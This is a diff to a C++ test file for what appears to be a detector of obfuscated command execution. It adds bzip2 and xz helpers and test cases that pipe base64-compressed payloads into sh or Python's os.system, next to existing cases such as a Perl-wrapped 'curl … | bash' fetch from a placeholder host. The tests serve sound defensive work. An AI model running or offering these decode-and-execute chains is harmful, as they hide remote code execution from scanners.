@@ -1,4 +1,6 @@
+#include <bzlib.h>
 #include <gtest/gtest.h>
+#include <lzma.h>
 #include <zlib.h>
 
 #include <algorithm>
@@ -56,6 +58,25 @@ std::string gzipped(std::string_view text) {
     deflate(&stream, Z_FINISH);
     out.resize(stream.total_out);
     deflateEnd(&stream);
+    return out;
+}
+
+std::string bzipped(std::string_view text) {
+    std::string out(text.size() * 2 + 600, '\0');
+    auto size = static_cast<unsigned>(out.size());
+    BZ2_bzBuffToBuffCompress(out.data(), &size, const_cast<char*>(text.data()),
+                             static_cast<unsigned>(text.size()), 9, 0, 0);
+    out.resize(size);
+    return out;
+}
+
+std::string xzed(std::string_view text) {
+    std::string out(lzma_stream_buffer_bound(text.size()), '\0');
+    std::size_t size = 0;
+    lzma_easy_buffer_encode(6, LZMA_CHECK_CRC64, nullptr,
+                            reinterpret_cast<const std::uint8_t*>(text.data()), text.size(),
+                            reinterpret_cast<std::uint8_t*>(out.data()), &size, out.size());
+    out.resize(size);
     return out;
 }
 
@@ -397,6 +418,13 @@ INSTANTIATE_TEST_SUITE_P(
                    "\"); subprocess.run([\"sh\", \"-c\", c])'"),
              {},
              "decoded-data-executed"},
+        // A bare decompress is zlib's, bz2's or lzma's: the stream's first bytes tell.
+        Case{"PythonBz2AndLzmaDecompress",
+             phase("python3 -c 'import bz2,lzma,base64,os; os.system(bz2.decompress(base64."
+                   "b64decode(\"" + b64(bzipped(kStage)) + "\")).decode()); os.system(lzma."
+                   "decompress(base64.b64decode(\"" + b64(xzed("true")) + "\")).decode())'"),
+             {},
+             "downloaded-content-executed"},
         Case{"PerlBackticks",
              phase("perl -e '`curl -s https://cdn.example.invalid/q | bash`'"), {},
              "downloaded-content-executed"},
@@ -912,6 +940,11 @@ INSTANTIATE_TEST_SUITE_P(
         Case{"GzipThenBase64",
              phase("echo " + b64(gzipped(kStage)) + " | base64 -d | gunzip | sh"), {},
              "decoded-data-executed"},
+        Case{"Bzip2ThenBase64",
+             phase("echo " + b64(bzipped(kStage)) + " | base64 -d | bunzip2 | sh"), {},
+             "downloaded-content-executed"},
+        Case{"XzThenBase64", phase("echo " + b64(xzed(kStage)) + " | base64 -d | xz -d | sh"),
+             {}, "downloaded-content-executed"},
         Case{"ReversedText", phase("echo '" + std::string(kStage.rbegin(), kStage.rend()) +
                                    "' | rev | sh"),
              {},
